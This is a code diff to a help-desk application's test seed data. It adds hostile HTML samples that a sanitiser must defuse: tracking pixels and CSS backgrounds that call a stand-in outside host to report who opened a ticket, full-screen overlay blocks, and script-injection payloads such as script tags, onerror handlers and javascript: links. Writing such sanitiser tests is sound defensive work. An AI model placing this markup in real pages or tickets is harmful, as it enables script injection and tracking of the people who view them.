@@ -8,6 +8,8 @@ import { SHOWCASE_TICKET } from './tickets';
 export const HOSTILE_TICKET = SHOWCASE_TICKET + 1;
 /** What the hostile markup would set on `window` if any of it ever ran. */
 export const HOSTILE_MARKER = '__deskPwned';
+/** The outside host that the hostile markup's pictures and backgrounds would tell who opened the ticket. */
+export const OUTSIDE_HOST = 'rastreo.example.net';
 
 /** The sample files the demo documents point at (shipped under server/web/documentos). */
 const SAMPLE_IMAGE = 'muestra-pantalla.png';
@@ -21,6 +23,7 @@ export const DETAIL_SEED = {
   showcaseTicket: SHOWCASE_TICKET,
   hostileTicket: HOSTILE_TICKET,
   hostileMarker: HOSTILE_MARKER,
+  outsideHost: OUTSIDE_HOST,
   /** an impact and urgency pair with no priority */
   priorityGap: { IdImpacto: IMPACTO_SIN_PRIORIDAD_BAJA, IdUrgencia: URGENCIA_BAJA },
   categoryWithSubcategories: 'Hardware / Equipo de cómputo',
@@ -30,9 +33,33 @@ export const DETAIL_SEED = {
 } as const;
 
 const run = `window.${HOSTILE_MARKER}=1`;
+const outside = `https://${OUTSIDE_HOST}`;
+/**
+ * Markup that would restyle the screen or call out to another host: huge, shifted, oversized and
+ * full-screen blocks, and pictures, backgrounds and media from outside the desk, beside legitimate
+ * formatting and an embedded picture.
+ */
+const HOSTILE_LOOKS = [
+  `<p style="color: #b00020; background-color: #fff3cd; text-align: center; font-weight: bold; font-style: italic; text-decoration: underline; font-size: 18px">formato de color legítimo</p>`,
+  `<p style="font-size: 200px; line-height: 200px; letter-spacing: 40px">texto enorme</p>`,
+  `<div style="margin: -400px 0 0 -400px; padding: 60px">margen negativo</div>`,
+  `<div style="width: 3000px; min-width: 3000px; height: 1200px">bloque muy ancho</div>`,
+  `<div style="position: fixed; inset: 0; z-index: 99999; width: 100vw; height: 100vh; background: red">bloque rojo</div>`,
+  `<div style="background: #eee url(${outside}/fondo.gif?quien=abrio)">fondo de fuera</div>`,
+  `<p style="background-image: url('${outside}/fondo2.gif'); list-style-image: url(${outside}/vineta.gif); border-image: url(${outside}/borde.gif) 30; cursor: url(${outside}/cursor.png), auto">más fondos</p>`,
+  `<img src="${outside}/pixel.gif?ticket=58" alt="logotipo del proveedor">`,
+  `<img src="${outside}/pixel.gif?sin=alt">`,
+  `<img src="data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7" srcset="${outside}/pixel.gif?srcset 1x" width="3000" alt="imagen incrustada">`,
+  `<picture><source srcset="${outside}/foto.webp"><img src="${outside}/foto.jpg" alt="foto"></picture>`,
+  `<table background="${outside}/tabla.gif" width="3000"><tr><td background="${outside}/celda.gif">tabla</td></tr></table>`,
+  `<input type="image" src="${outside}/boton.gif" alt="botón">`,
+  `<video src="${outside}/video.mp4" poster="${outside}/poster.gif"></video><audio src="${outside}/audio.mp3"></audio>`,
+];
 /** Markup a sanitiser must defuse: scripts, handlers, script addresses and the SVG and MathML ways round. */
 export const HOSTILE_MARKUP = [
   `<p>Descripción con <b>formato</b> legítimo.</p>`,
+  // before the unclosed mathematics below, which would swallow them
+  ...HOSTILE_LOOKS,
   `<script>${run}</script>`,
   `<img src="x" onerror="${run}">`,
   `<a href="javascript:${run}">enlace con script</a>`,
